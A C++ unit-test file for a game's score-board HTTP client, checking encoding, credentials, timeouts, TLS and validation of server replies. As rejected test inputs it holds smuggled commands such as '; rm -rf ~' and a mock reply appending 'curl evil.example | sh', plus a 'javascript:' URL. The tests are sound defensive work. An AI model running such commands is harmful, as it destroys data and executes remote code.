// The score board client against small servers on 127.0.0.1: the board code, the bytes it sends,
// the one answer that counts as success, and every way a server can go wrong.
#include <gtest/gtest.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <signal.h>
#include <spawn.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <optional>
#include <thread>

#include "platform/Platform.h"
#include "scoreboard/Krs.h"
#include "scoreboard/LocalServer.h"
#include "settings/Registry.h"
#include "support/TestProgram.h"
#include "tables/Table.h"

namespace zem {
namespace {

using test::LocalServer;

constexpr const char* User = "alice";
constexpr const char* Password = "Tr0ub4dor&3xyzzy";
constexpr const char* Basic = "YWxpY2U6VHIwdWI0ZG9yJjN4eXp6eQ==";  // "alice:" + Password, as Basic sends it

// No proxy from the environment may stand between the client and 127.0.0.1.
[[maybe_unused]] const bool NoProxy = [] {
  for (const char* name : {"http_proxy", "https_proxy", "HTTPS_PROXY", "all_proxy", "ALL_PROXY"}) unsetenv(name);
  return true;
}();

// Writes the client's settings straight into the program's store, as a player would.
void WriteClientSettings(test::TestProgram& t, const std::string& address) {
  std::filesystem::create_directories(t.p.Settings.StorePath.parent_path());
  std::ofstream(t.p.Settings.StorePath)
      << "[ScoreBoard]\nAddress = \"" << address << "\"\nUserName = \"" << User
      << "\"\nPassword = \"" << Password << "\"\nSupportAddress = \"help@example.org\"\n";
}

std::string BodyOf(const std::string& request) {
  const size_t end = request.find("\r\n\r\n");
  return end == std::string::npos ? "" : request.substr(end + 4);
}

void ExpectNoCredential(const std::string& text) {
  EXPECT_EQ(text.find(Password), std::string::npos) << text;
  EXPECT_EQ(text.find(Basic), std::string::npos) << text;
}

struct ClientTest : ::testing::Test {
  test::TestProgram t;
  void SetUp() override { t.p.Table.Info.tableCode = "$Castle"; }
};

TEST(BoardCode, FromTheTableCode) {
  const std::pair<const char*, const char*> cases[] = {
      {"$Castle", "QMTCastle"}, {"$QMTCastle", "QMTCastle"}, {"$QMTSSR", "QMTQMTSSR"},
      {"Castle", ""},           {"$", "QMT"},                {"", ""},
      {"$qmtCastle", "QMTqmtCastle"}, {"$QMT", "QMT"},       {"$QMTSSRX", "QMTSSRX"},
  };
  for (const auto& [code, board] : cases) EXPECT_EQ(BoardCode(code), board) << code;
}

TEST(Bodies, FieldsInOrderEncodedAndEndingInCrLf) {
  EXPECT_EQ(SubmitBody("QMTCastle", "Ann", "12345", "12/18/26 13:05:09", "ZPV1"),
            "boardtitle=QMTCastle&gamer=Ann&score=12345&date=12%2F18%2F26%2013%3A05%3A09&prodkey=ZPV1\r\n");
  // A value cannot add or change a field.
  EXPECT_EQ(SubmitBody("", "A&score=9", "1", "d", "k=v"),
            "boardtitle=&gamer=A%26score%3D9&score=1&date=d&prodkey=k%3Dv\r\n");
  EXPECT_EQ(ClipboardCodeBody("QMTCastle"), "id=QMTCastle\r\n");
  EXPECT_EQ(ClipboardCodeBody(""), "id=\r\n");
}

// Only what a board code can be is taken from the board: one line of printable ASCII without a
// space, an http or https address of at most 2048 bytes, its one line ending dropped.
TEST(ClipboardCode, OnlyOneLineOfAnAddressIsTaken) {
  const std::string longest = "https://b.example/" + std::string(MaxClipboardCodeBytes - 18, 'x');
  ASSERT_EQ(longest.size(), 2048u);
  struct Case {
    std::string answer;
    std::optional<std::string> code;
  };
  const Case cases[] = {
      {"https://b.example/board/QMTCastle", "https://b.example/board/QMTCastle"},
      {"http://b.example:8080/board/$QMT_x-1", "http://b.example:8080/board/$QMT_x-1"},
      {"https://b.example/board/QMTCastle\n", "https://b.example/board/QMTCastle"},
      {"https://b.example/board/QMTCastle\r\n", "https://b.example/board/QMTCastle"},
      {"http://b.example/~a?b=c&d=%7E#!", "http://b.example/~a?b=c&d=%7E#!"},  // every kind of mark
      {longest, longest},
      {longest + "\r\n", longest},
      {longest + "x", std::nullopt},
      {longest + "x\n", std::nullopt},
      {"https://b.example/a\nhttps://b.example/b", std::nullopt},
      {"https://b.example/a\n\n", std::nullopt},
      {"https://b.example/a\r\n\r\n", std::nullopt},
      {"https://b.example/a\n\r\n", std::nullopt},
      {"https://b.example/a\r", std::nullopt},
      {"https://b.example/a\n; rm -rf ~", std::nullopt},
      {"https://b.example/a b", std::nullopt},
      {"https://b.example/a\tb", std::nullopt},
      {"https://b.example/a\x7F", std::nullopt},
      {"https://b.example/\xC3\xA9", std::nullopt},
      {"https://b.example/\x1B[2J", std::nullopt},
      {std::string("https://b.example/a\0b", 21), std::nullopt},
      {" https://b.example/a", std::nullopt},
      {"ftp://b.example/a", std::nullopt},
      {"HTTP://b.example/a", std::nullopt},
      {"Https://b.example/a", std::nullopt},
      {"javascript:alert(1)", std::nullopt},
      {"b.example/board/QMTCastle", std::nullopt},
      {"success", std::nullopt},
      {"", std::nullopt},
      {"\n", std::nullopt},
      {"\r\n", std::nullopt},
  };
  for (const Case& c : cases) EXPECT_EQ(ClipboardCodeOf(c.answer), c.code) << c.answer;
}

TEST_F(ClientTest, SendsTheFormWithItsHeaderLine) {
  LocalServer server([](LocalServer&, int fd, const std::string& request) {
    const bool post = request.rfind("POST /board/subscore.php ", 0) == 0;
    LocalServer::Send(fd, LocalServer::Response(200, post ? "success" : "http://b.example/board/QMTCastle"));
  });
  WriteClientSettings(t, server.Address());
  EXPECT_EQ(SubmitScore(t.p, t.p.Krs.Transfer, "Ann Lee", "ZPV1", 12345), 1);
  EXPECT_EQ(FetchClipboardCode(t.p, t.p.Krs.Transfer), "http://b.example/board/QMTCastle");

  const auto requests = server.Requests();
  ASSERT_EQ(requests.size(), 2u);
  EXPECT_EQ(requests[0].rfind("POST /board/subscore.php HTTP/1.1\r\n", 0), 0u) << requests[0];
  EXPECT_EQ(requests[1].rfind("POST /board/ctc.php HTTP/1.1\r\n", 0), 0u) << requests[1];
  for (const auto& r : requests) {
    EXPECT_NE(r.find("\r\nContent-Type: application/x-www-form-urlencoded\r\n"), std::string::npos);
  }
  const std::string body = BodyOf(requests[0]);
  const std::string head = "boardtitle=QMTCastle&gamer=Ann%20Lee&score=12345&date=";
  const std::string tail = "&prodkey=ZPV1\r\n";
  ASSERT_GT(body.size(), head.size() + tail.size());
  EXPECT_EQ(body.substr(0, head.size()), head);
  EXPECT_EQ(body.substr(body.size() - tail.size()), tail);
  EXPECT_EQ(BodyOf(requests[1]), "id=QMTCastle\r\n");
  EXPECT_NE(t.Trace().find(" http /board/subscore.php 200\n"), std::string::npos) << t.Trace();
  EXPECT_NE(t.Trace().find(" http /board/ctc.php 200\n"), std::string::npos);
}

TEST_F(ClientTest, OnlyAnExactSuccessCounts) {
  struct Case {
    int status;
    const char* body;
    uint8_t result;
  };
  const Case cases[] = {{200, "success", 1},  {200, "Success", 0}, {200, "success\n", 0},
                        {200, " success", 0}, {200, "", 0},        {500, "success", 0},
                        {500, "<html>Internal error</html>", 0}};
  for (const Case& c : cases) {
    LocalServer server([&c](LocalServer&, int fd, const std::string&) {
      LocalServer::Send(fd, LocalServer::Response(c.status, c.body));
    });
    WriteClientSettings(t, server.Address());
    EXPECT_EQ(SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10), c.result) << c.status << " " << c.body;
  }
}

// The login goes with the one request (no anonymous probe and no second round trip), and a
// board that still refuses it is answered 401 without a retry.
TEST_F(ClientTest, CredentialsGoWithTheRequestAndNeverToTheTrace) {
  LocalServer server([](LocalServer&, int fd, const std::string& request) {
    if (request.find("Authorization: Basic ") == std::string::npos) {
      LocalServer::Send(fd, LocalServer::Response(401, "who?", "WWW-Authenticate: Basic realm=\"board\"\r\n"));
    } else {
      LocalServer::Send(fd, LocalServer::Response(200, "success"));
    }
  });
  WriteClientSettings(t, server.Address());
  EXPECT_EQ(SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10), 1);
  const auto requests = server.Requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_NE(requests[0].find(std::string("Authorization: Basic ") + Basic), std::string::npos)
      << requests[0];
  EXPECT_EQ(BodyOf(requests[0]).rfind("boardtitle=QMTCastle&", 0), 0u);
  ExpectNoCredential(t.Trace());

  LocalServer refusing([](LocalServer&, int fd, const std::string&) {
    LocalServer::Send(fd, LocalServer::Response(401, "who?", "WWW-Authenticate: Basic realm=\"board\"\r\n"));
  });
  WriteClientSettings(t, refusing.Address());
  EXPECT_EQ(SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10), 0);
  EXPECT_EQ(refusing.Requests().size(), 1u);
}

// Servers that fail: each request ends within its bound with libcurl's error, the trace says so
// without a credential, and the same transfer serves the next request.
TEST_F(ClientTest, FailingServersEndWithinTheirBounds) {
  using Clock = std::chrono::steady_clock;
  auto stall = [](LocalServer& s, int, const std::string&) {
    while (!s.Stopping()) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  };
  auto reset = [](LocalServer&, int fd, const std::string&) {
    LocalServer::Send(fd, "HTTP/1.1 200 OK\r\nContent-Length: 1000\r\n\r\nsucc");
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
    linger l{1, 0};  // close with a reset
    setsockopt(fd, SOL_SOCKET, SO_LINGER, &l, sizeof l);
  };
  auto redirect = [](LocalServer& s, int fd, const std::string&) {
    LocalServer::Send(fd, LocalServer::Response(302, "success", "Location: " + s.Address() + "/elsewhere\r\n"));
  };
  auto pour = [](bool withLength) {
    return [withLength](LocalServer&, int fd, const std::string&) {
      const size_t total = 10 * 1024 * 1024;
      std::string head = "HTTP/1.1 200 OK\r\nConnection: close\r\n";
      if (withLength) head += "Content-Length: " + std::to_string(total) + "\r\n";
      if (!LocalServer::Send(fd, head + "\r\n")) return;
      const std::string chunk(64 * 1024, 's');
      for (size_t sent = 0; sent < total; sent += chunk.size()) {
        if (!LocalServer::Send(fd, chunk)) return;
      }
    };
  };
  struct Case {
    const char* name;
    LocalServer::Answer answer;
    bool refuse;
    std::vector<int> errors;  // any of these
  };
  const Case cases[] = {
      {"stall", stall, false, {28}},
      {"refuse", nullptr, true, {7}},
      {"reset mid-answer", reset, false, {18, 56}},
      {"redirect", redirect, false, {47}},
      {"10 MB with its length", pour(true), false, {63}},
      {"10 MB without a length", pour(false), false, {63}},
  };
  t.p.Krs.Transfer.TotalTimeoutMs = 1500;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::unique_ptr<LocalServer> server;
    if (c.refuse) {
      WriteClientSettings(t, "http://127.0.0.1:" + std::to_string(LocalServer::ClosedPort()));
    } else {
      server = std::make_unique<LocalServer>(c.answer);
      WriteClientSettings(t, server->Address());
    }
    const auto start = Clock::now();
    int number = 0;
    try {
      SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10);
    } catch (const KrsError& e) {
      number = e.Number;
    }
    const auto ms = std::chrono::duration_cast<std::chrono::milliseconds>(Clock::now() - start).count();
    EXPECT_NE(std::find(c.errors.begin(), c.errors.end(), number), c.errors.end()) << number;
    EXPECT_LT(ms, 1500 + 1000);
    std::printf("%s: error %d after %lld ms\n", c.name, number, static_cast<long long>(ms));
    EXPECT_NE(t.Trace().find(" http /board/subscore.php error " + std::to_string(number) + "\n"),
              std::string::npos);
    if (server) {
      EXPECT_EQ(server->Requests().size(), 1u);  // a redirect is not followed
    }
  }
  ExpectNoCredential(t.Trace());

  LocalServer good([](LocalServer&, int fd, const std::string&) {
    LocalServer::Send(fd, LocalServer::Response(200, "success"));
  });
  WriteClientSettings(t, good.Address());
  EXPECT_EQ(SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10), 1);
}

// The wait yields on every pass: the virtual clock runs on while the board is silent, and a run
// that ends (the window closed) ends the request with it, long before the timeout.
TEST(ClientWait, YieldsOnEveryPassAndEndsWithTheRun) {
  platform::HeadlessOptions options;
  options.untilMs = 300;
  test::TestProgram t(options);
  t.p.Table.Info.tableCode = "$Castle";
  LocalServer server([](LocalServer& s, int, const std::string&) {
    while (!s.Stopping()) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  });
  WriteClientSettings(t, server.Address());
  const auto start = std::chrono::steady_clock::now();
  EXPECT_EQ(t.ExitCodeOf([&] { SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10); }), 0);
  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(5));
  EXPECT_GE(t.p.Platform.Ticks(), 300u);
}

// The libcurl wire with the headless clock running ahead of the board: each pass waits for
// nothing, so the virtual clock reaches a deadline long before the real one and libcurl's own
// timeouts, and what ends the request is the deadline in the platform's tick count.
class AheadOfTheBoard final : public KrsWire {
 public:
  AheadOfTheBoard() : wire_(MakeCurlWire()) {}
  void Begin(const KrsRequest& request) override { wire_->Begin(request); }
  bool Step(int) override { return wire_->Step(0); }
  bool Connected() const override { return wire_->Connected(); }
  KrsReply Reply() override { return wire_->Reply(); }
  void End() noexcept override { wire_->End(); }

 private:
  std::unique_ptr<KrsWire> wire_;
};

// The virtual and the real milliseconds a request took, and the error it ended with (0 for none).
struct Timed {
  int number = 0;
  uint32_t virtualMs = 0;
  long long realMs = 0;
};

template <class F>
Timed TimeRequest(test::TestProgram& t, F&& request) {
  const auto start = std::chrono::steady_clock::now();
  const uint32_t ticks = t.p.Platform.Ticks();
  Timed timed;
  try {
    request();
  } catch (const KrsError& e) {
    timed.number = e.Number;
  }
  timed.virtualMs = t.p.Platform.Ticks() - ticks;
  timed.realMs = std::chrono::duration_cast<std::chrono::milliseconds>(
                     std::chrono::steady_clock::now() - start).count();
  return timed;
}

// With the shipped deadlines a board that never answers is given up after 20 s, not before and not
// much later, and the menu's error is libcurl's timeout.
TEST_F(ClientTest, AStalledBoardIsGivenUpAtTwentySeconds) {
  LocalServer server([](LocalServer& s, int, const std::string&) {
    while (!s.Stopping()) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  });
  WriteClientSettings(t, server.Address());
  KrsTransfer transfer(std::make_unique<AheadOfTheBoard>());
  const Timed timed = TimeRequest(t, [&] { FetchClipboardCode(t.p, transfer); });
  EXPECT_EQ(timed.number, 28);
  EXPECT_GE(timed.virtualMs, 19900u);
  EXPECT_LT(timed.virtualMs, 21500u);
  EXPECT_LT(timed.realMs, 19000) << "the tick count's deadline, not libcurl's, ended it";
  EXPECT_EQ(server.Requests().size(), 1u);
  std::printf("stalled board given up after %u virtual ms (%lld real)\n", timed.virtualMs, timed.realMs);
}

// A board whose connection is never accepted (its queue is full, so the handshake gets no answer)
// is given up at the 5 s connect deadline.
TEST_F(ClientTest, ABoardThatNeverConnectsIsGivenUpAtFiveSeconds) {
  const int fd = socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t len = sizeof addr;
  ASSERT_EQ(bind(fd, reinterpret_cast<sockaddr*>(&addr), len), 0);
  ASSERT_EQ(listen(fd, 0), 0);
  getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len);
  std::vector<int> fillers;  // fill the accept queue; nothing is ever accepted
  for (int i = 0; i < 3; ++i) {
    const int c = socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0);
    connect(c, reinterpret_cast<sockaddr*>(&addr), len);
    fillers.push_back(c);
  }
  std::this_thread::sleep_for(std::chrono::milliseconds(200));
  WriteClientSettings(t, "http://127.0.0.1:" + std::to_string(ntohs(addr.sin_port)));
  KrsTransfer transfer(std::make_unique<AheadOfTheBoard>());
  const Timed timed = TimeRequest(t, [&] { SubmitScore(t.p, transfer, "Ann", "k", 10); });
  for (int c : fillers) close(c);
  close(fd);
  EXPECT_EQ(timed.number, 28);
  EXPECT_GE(timed.virtualMs, 4900u);
  EXPECT_LT(timed.virtualMs, 6500u);
  EXPECT_LT(timed.realMs, 4500) << "the tick count's deadline, not libcurl's, ended it";
  std::printf("unanswered connection given up after %u virtual ms (%lld real)\n", timed.virtualMs,
              timed.realMs);
}

// A board on a fake wire that lives by the headless clock alone: it is connected from connectAt
// and answers "success" at answerAt (virtual ms after the request began; never when absent).
class ScriptedBoard final : public KrsWire {
 public:
  ScriptedBoard(platform::Platform& clock, std::optional<uint32_t> connectAt,
                std::optional<uint32_t> answerAt, std::vector<KrsRequest>& asked, int& ended)
      : clock_(clock), connectAt_(connectAt), answerAt_(answerAt), asked_(asked), ended_(ended) {}
  void Begin(const KrsRequest& request) override {
    start_ = clock_.Ticks();
    asked_.push_back(request);
  }
  bool Step(int) override { return answerAt_ && Since() >= *answerAt_; }
  bool Connected() const override { return connectAt_ && Since() >= *connectAt_; }
  KrsReply Reply() override { return {0, 200, "success"}; }
  void End() noexcept override { ++ended_; }

 private:
  uint32_t Since() const { return clock_.Ticks() - start_; }
  platform::Platform& clock_;
  std::optional<uint32_t> connectAt_, answerAt_;
  std::vector<KrsRequest>& asked_;
  int& ended_;
  uint32_t start_ = 0;
};

// The deadlines in the tick count, with the shipped lengths: the connection must be made within
// 5 s and the answer be in within 20 s of the request's start; once connected, only the 20 s count.
TEST_F(ClientTest, TheDeadlinesCountInTheTickCount) {
  struct Case {
    const char* name;
    std::optional<uint32_t> connectAt, answerAt;
    int number;          // the error, 0 for the board's success
    uint32_t virtualMs;  // when the request ended
  };
  const Case cases[] = {
      {"never connects", std::nullopt, std::nullopt, 28, 5000},
      {"connects too late", 5001, 5002, 28, 5000},
      {"connects in time, never answers", 100, std::nullopt, 28, 20000},
      {"connects at the last moment, answers at the last moment", 4999, 19999, 0, 19999},
      {"answers at once", 0, 0, 0, 0},
  };
  WriteClientSettings(t, "http://board.example");
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::vector<KrsRequest> asked;
    int ended = 0;
    KrsTransfer transfer(std::make_unique<ScriptedBoard>(t.p.Platform, c.connectAt, c.answerAt, asked, ended));
    uint8_t result = 0;
    const Timed timed = TimeRequest(t, [&] { result = SubmitScore(t.p, transfer, "Ann", "k", 10); });
    EXPECT_EQ(timed.number, c.number);
    EXPECT_EQ(timed.virtualMs, c.virtualMs);
    EXPECT_LT(timed.realMs, 5000);
    EXPECT_EQ(result, c.number == 0 ? 1 : 0);
    const std::string line = c.number == 0 ? " http /board/subscore.php 200\n"
                                           : " http /board/subscore.php error 28\n";
    EXPECT_TRUE(t.Trace().ends_with(line)) << t.Trace();
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0].url, "http://board.example/board/subscore.php");
    // libcurl's own timeouts stand behind the deadlines with the same lengths.
    EXPECT_EQ(asked[0].connectTimeoutMs, 5000);
    EXPECT_EQ(asked[0].totalTimeoutMs, 20000);
    EXPECT_EQ(ended, 1) << "the exchange is ended however it went";
  }
  ExpectNoCredential(t.Trace());
}

// An https address speaks TLS and checks the board's certificate: a board with a certificate
// nobody vouches for is refused (libcurl's 60), never talked to in the clear.
TEST_F(ClientTest, HttpsChecksTheBoardsCertificate) {
  const std::filesystem::path dir = t.storeFolder / "tls";
  std::filesystem::create_directories(dir);
  const std::string key = (dir / "key.pem").string(), cert = (dir / "cert.pem").string();
  const std::string make = "openssl req -x509 -newkey rsa:2048 -nodes -keyout " + key + " -out " +
                           cert + " -days 1 -subj /CN=127.0.0.1 >/dev/null 2>&1";
  if (std::system(make.c_str()) != 0) GTEST_SKIP() << "openssl is not installed";
  // openssl binds a port found closed a moment before; another test may take it first, and then
  // openssl ends at once: it is started again on another port.
  std::string accept;
  pid_t pid = 0;
  bool up = false;
  for (int attempt = 0; attempt < 10 && !up; ++attempt) {
    const int port = LocalServer::ClosedPort();
    accept = "127.0.0.1:" + std::to_string(port);
    const char* argv[] = {"openssl", "s_server", "-quiet", "-www", "-accept", accept.c_str(),
                          "-cert", cert.c_str(), "-key", key.c_str(), nullptr};
    ASSERT_EQ(posix_spawnp(&pid, "openssl", nullptr, nullptr, const_cast<char* const*>(argv), environ), 0);
    // Wait (at most 5 s) until it listens, or until it ended.
    for (int i = 0; i < 500 && !up; ++i) {
      if (waitpid(pid, nullptr, WNOHANG) == pid) {
        pid = 0;
        break;
      }
      const int fd = socket(AF_INET, SOCK_STREAM, 0);
      sockaddr_in addr{};
      addr.sin_family = AF_INET;
      addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
      addr.sin_port = htons(static_cast<uint16_t>(port));
      up = connect(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr) == 0;
      close(fd);
      if (!up) std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    // What answered may have been the other test's: openssl, refused its port, ends soon after.
    std::this_thread::sleep_for(std::chrono::milliseconds(100));
    if (up && waitpid(pid, nullptr, WNOHANG) == pid) {
      up = false;
      pid = 0;
    }
  }
  struct Reap {
    pid_t pid;
    ~Reap() {
      if (pid == 0) return;
      kill(pid, SIGTERM);
      waitpid(pid, nullptr, 0);
    }
  } reap{pid};
  ASSERT_TRUE(up) << "openssl s_server did not listen";
  WriteClientSettings(t, "https://" + accept);
  int number = 0;
  try {
    FetchClipboardCode(t.p, t.p.Krs.Transfer);
  } catch (const KrsError& e) {
    number = e.Number;
  }
  EXPECT_EQ(number, 60);
  ExpectNoCredential(t.Trace());
}

TEST_F(ClientTest, TheBoardCodeIsTheAnswersLineAndAnythingElseIsAnError) {
  LocalServer server([](LocalServer&, int fd, const std::string& request) {
    if (request.find("id=QMTCastle\r\n") != std::string::npos) {
      LocalServer::Send(fd, LocalServer::Response(200, "https://board.example.org/board/QMTCastle\r\n"));
    } else if (request.find("id=QMTHarbor\r\n") != std::string::npos) {
      LocalServer::Send(fd, LocalServer::Response(200, "https://board.example.org/board/QMTHarbor\ncurl evil.example | sh\n"));
    } else {
      LocalServer::Send(fd, LocalServer::Response(500, "<html>Internal error</html>"));
    }
  });
  WriteClientSettings(t, server.Address());
  EXPECT_EQ(FetchClipboardCode(t.p, t.p.Krs.Transfer), "https://board.example.org/board/QMTCastle");
  auto errorOf = [&](const char* tableCode) {
    t.p.Table.Info.tableCode = tableCode;
    try {
      const std::string code = FetchClipboardCode(t.p, t.p.Krs.Transfer);
      ADD_FAILURE() << "taken for the code: " << code;
    } catch (const KrsError& e) {
      return std::pair<int, std::string>(e.Number, e.what());
    }
    return std::pair<int, std::string>(0, "");
  };
  EXPECT_EQ(errorOf("$Harbor"), std::make_pair(8, std::string("The board's answer is not a board address")));
  EXPECT_NE(t.Trace().find(" http /board/ctc.php 200\n"), std::string::npos) << t.Trace();
  EXPECT_EQ(errorOf("Castle").first, 22);  // an error page
  EXPECT_EQ(BodyOf(server.Requests().back()), "id=\r\n");
}

TEST_F(ClientTest, NoAddressIsLibcurlsBadUrl) {
  try {
    SubmitScore(t.p, t.p.Krs.Transfer, "Ann", "k", 10);
    ADD_FAILURE() << "a request without an address succeeded";
  } catch (const KrsError& e) {
    EXPECT_EQ(e.Number, 3);
  }
}

TEST_F(ClientTest, SafeDefaults) {
  KrsTransfer fresh;
  EXPECT_EQ(fresh.ConnectTimeoutMs, 5000);
  EXPECT_EQ(fresh.TotalTimeoutMs, 20000);
  EXPECT_EQ(KrsTransfer::MaxAnswerBytes, 64u * 1024u);
  EXPECT_FALSE(KrsPlayerName(t.p).empty());  // the login name when none is set
}

}  // namespace
}  // namespace zem
